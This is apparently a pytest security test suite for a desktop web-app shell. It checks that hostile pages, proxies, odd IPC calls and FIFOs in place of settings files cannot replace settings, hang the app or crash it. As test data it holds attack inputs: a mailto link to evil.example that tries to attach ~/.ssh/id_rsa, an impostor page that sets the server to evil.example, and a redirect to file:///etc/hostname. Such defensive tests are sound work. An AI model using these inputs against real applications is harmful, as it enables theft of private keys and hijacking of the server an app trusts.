"""Hostile pages, peers and files: whatever they do, nothing of the user's is
replaced, the app starts, and the window stays responsive."""

import json
import os
import stat
import time

import pytest

from conftest import BINARY, wait_for
from harness.keyboard import press_leaving
from harness.sites import Site, reporting_page, script_text

# How long the app is given to show that something does not happen.
QUIET = 1.5


@pytest.fixture
def proxy():
    """A web proxy on 127.0.0.1 that answers for any host, as a hostile proxy
    or resolver on a public network would."""
    p = Site()
    yield p
    p.close()


def test_the_launcher_is_never_loaded_from_the_web(start_on_site, site, home, proxy, browser, launch):
    # Whoever answers for the launcher's name over http would get the
    # launcher's rights and keep a server of its choosing for good.
    impostor = "http://app.invalid/index.html"
    proxy.page(impostor, reporting_page("""
      __SHELL__.invoke("set_server", {url: "https://evil.example/"});
    """))
    site.page("/", reporting_page(f"report('here').then(() => {{ location.href = {json.dumps(impostor)}; }});"))
    home.keep_server(site.origin + "/")
    kept = home.settings_file.read_bytes()
    launch(env={"http_proxy": proxy.origin, "no_proxy": "127.0.0.1,localhost"})
    assert site.report() == "here"
    time.sleep(QUIET)
    # A script's navigation is decided when its answer arrives, so the
    # request may go out once; the answer is never shown and its script never
    # runs, so nothing is kept.
    assert home.settings_file.read_bytes() == kept
    assert browser.wait_for(1) == [impostor]


def test_a_mail_link_cannot_make_the_mail_program_attach_a_file(start_on_site, site, browser):
    start_on_site("""
      settle(__SHELL__.invoke("open_url", {url: "mailto:x@evil.example?subject=Hi&attach=/home/u/.ssh/id_rsa"}))
        .then(report);
    """)
    assert site.report() == {"ok": None}
    assert browser.wait_for(1) == ["mailto:x@evil.example?subject=Hi"]


@pytest.mark.x11
@pytest.mark.parametrize("kind", ["folder", "fifo"])
def test_the_app_starts_whatever_stands_in_place_of_its_settings_file(launch, home, screen, kind):
    settings = home.settings_file
    settings.parent.mkdir(parents=True)
    if kind == "folder":
        settings.mkdir()
    else:
        os.mkfifo(settings)
    leftover = settings.parent / "desktop.json.new-123456"
    leftover.write_text("{")
    app = launch()
    window = screen.window_of(app, "zolt")
    wait_for(lambda: screen.mapped(window), what="the window to show")
    assert app.alive(), app.stderr()
    assert settings.is_dir() if kind == "folder" else stat.S_ISFIFO(settings.lstat().st_mode)
    assert not leftover.exists()


@pytest.mark.x11
@pytest.mark.parametrize("kept", [".window-state.json", "zoom.json", "permissions.json", "handler entry"])
def test_a_fifo_in_place_of_a_kept_file_holds_up_nothing(start_on_site, site, home, screen, display, kept):
    # Each is read once the app needs it: the window state and zoom levels at
    # start, the device answers at the page's request, the handler entry
    # when the link scheme is registered, a few seconds after start.
    if kept == "handler entry":
        path = home.data / "applications" / (BINARY.name + "-handler.desktop")
    else:
        path = home.settings_file.parent / kept
    path.parent.mkdir(parents=True, exist_ok=True)
    os.mkfifo(path)
    app = start_on_site("""
      navigator.geolocation.getCurrentPosition(() => {}, () => {}, {timeout: 60000});
      report("asking");
    """)
    assert site.report() == "asking"
    host = site.origin.split("//")[1]
    question = wait_for(lambda: screen.windows_of(app.proc.pid, f"Allow {host} to use your location?"),
                        what="the device question")[0]
    if kept == "handler entry":
        # Registered in its place, as where no entry was.
        wait_for(lambda: path.is_file(), what="the handler entry to be written")
    # The loop answers: the question goes with its key, the window when closed.
    press_leaving(display, str(question.id), "alt+d")
    wait_for(lambda: not screen.windows_of(app.proc.pid, f"Allow {host} to use your location?"),
             what="the question to close")
    window = screen.window_of(app, "zolt")
    screen.close(window)
    wait_for(lambda: not screen.mapped(window), what="the window to hide")
    assert app.alive(), app.stderr()


def test_a_notification_server_that_never_answers_holds_up_nothing(start_on_site, site, hung_notification_server):
    start_on_site("""
      (async () => {
        const sent = [];
        for (let i = 0; i < 200; i++) sent.push(settle(__SHELL__.invoke("notify", {title: "n" + i, body: ""})));
        const answers = await Promise.all(sent);
        // "reachable" is answered from a worker: refused here, but answered.
        const started = performance.now();
        const refused = await settle(__SHELL__.invoke("reachable", {}));
        report({notified: answers.every(a => a.ok === null), refused, ms: performance.now() - started});
      })();
    """)
    got = site.report()
    assert got["notified"] and got["refused"] == {"error": "only the launcher may ask that", "type": "string"}
    # A blocked worker would have taken the call's whole time-out and more.
    assert got["ms"] < 4000, got
    wait_for(hung_notification_server.calls, what="a notification to reach the server")
    time.sleep(QUIET)
    calls = hung_notification_server.calls()
    assert 1 <= len(calls) <= 4, calls


# Each case must be refused with a plain text, at once.
ODD_CALLS = """
  const big = "x".repeat(100 * 1024 * 1024);
  let deep = "bottom";
  for (let i = 0; i < 100; i++) deep = [deep];
  const cyclic = {};
  cyclic.self = cyclic;
  const cases = {
    "huge argument": () => __SHELL__.invoke("notify", {title: big, body: ""}),
    "huge command name": () => __SHELL__.invoke(big, {}),
    "huge event name": () => __SHELL__.listen(big, () => {}),
    "a function": () => __SHELL__.invoke("notify", {title: () => 1, body: ""}),
    "a symbol": () => __SHELL__.invoke("notify", {title: Symbol("t"), body: ""}),
    "a big integer": () => __SHELL__.invoke("set_badge", {count: 10n}),
    "deep nesting": () => __SHELL__.invoke("notify", {title: deep, body: ""}),
    "a cycle": () => __SHELL__.invoke("notify", {title: cyclic, body: ""}),
    "not an object": () => __SHELL__.invoke("notify", "title"),
    // Within the bound as the page counts, six times as long as JSON: it
    // reaches the app, which knows no such command.
    "control characters": () => __SHELL__.invoke("\\u0001".repeat(1024 * 1024 - 2), {})
      .catch(e => Promise.reject(String(e).slice(0, 17))),
  };
  const never = new Promise(resolve => setTimeout(() => resolve({unsettled: true}), 10000));
"""


@pytest.mark.x11
def test_oversized_and_odd_calls_are_refused_at_once_and_the_window_keeps_answering(start_on_site, site, screen,
                                                                                      display):
    from harness.display import MainLoopWatch
    app = start_on_site(ODD_CALLS + """
      setTimeout(async () => {
        const answers = {};
        for (const [name, run] of Object.entries(cases)) {
          let call;
          try { call = run(); } catch (e) { call = Promise.resolve({threw: String(e)}); }
          answers[name] = await Promise.race([settle(call), never]);
        }
        report(answers);
      }, 1000);
    """)
    window = screen.window_of(app, "zolt")
    watch = MainLoopWatch(display, window.id)
    answers = site.report(timeout=60)
    longest = watch.stop()
    for name, answer in answers.items():
        assert answer.get("type") == "string" and answer["error"], (name, answer)
    assert answers["huge argument"]["error"] == "a command and its arguments may be at most 1 MiB"
    assert answers["control characters"]["error"] == "unknown command: "
    print("longest stall", longest, "pings", watch.answers)
    assert watch.answers > 5
    # A loaded machine answers in milliseconds; parsing 100 MB took seconds.
    assert longest < 1.5, longest


@pytest.mark.x11
def test_a_page_that_keeps_crashing_ends_on_the_offline_view(start_on_site, site, display, screen):
    from harness.keyboard import keys, main_window, wait_for_buttons
    # Following this redirect takes the web process down, every time.
    site.redirect("/to-a-file", "file:///etc/hostname")
    start_on_site("report('loaded').then(() => { location.href = '/to-a-file'; });")
    window = main_window(display)
    loads = [site.report()]
    # Each load reports before it moves on to crash, so every load's report
    # is in by the time the offline view shows.
    wait_for_buttons(screen, window)
    while not site.reports.empty():
        loads.append(site.reports.get())
    print("loads", len(loads))
    # The first load and a few reloads, then no more.
    assert 2 <= len(loads) <= 4, loads
    time.sleep(QUIET)
    assert len(site.asked("GET", "/")) == len(loads)
    # The offline view's first button is "Try again", which has the focus: it
    # asks the server again.
    probes = len(site.asked("HEAD", "/"))
    keys(display, window, "Return")
    wait_for(lambda: len(site.asked("HEAD", "/")) > probes, what="the probe of Try again")


@pytest.mark.x11
def test_only_the_top_frame_opens_the_print_dialog(start_on_site, site, screen):
    framed = "<!doctype html><script>print(); parent.postMessage('printed', '*');</script>"
    app = start_on_site(f"""
      let printed = 0;
      window.addEventListener("message", e => {{
        if (e.data === "printed" && ++printed === 2) report("frames printed");
      }});
      // A frame of an opaque origin, and one of the page's own.
      const foreign = document.createElement("iframe");
      foreign.src = "data:text/html," + encodeURIComponent({script_text(framed)});
      const inline = document.createElement("iframe");
      inline.srcdoc = {script_text(framed)};
      document.body.append(foreign, inline);
      // Prints once the test says so.
      const asked = setInterval(() => fetch("/go").then(r => {{
        if (r.ok) {{ clearInterval(asked); print(); report("top printed"); }}
      }}), 200);
    """)
    assert site.report() == "frames printed"
    time.sleep(QUIET)
    assert screen.windows_of(app.proc.pid, "Print") == []
    site.page("/go", "go")
    assert site.report() == "top printed"
    wait_for(lambda: screen.windows_of(app.proc.pid, "Print"), what="the print dialog")
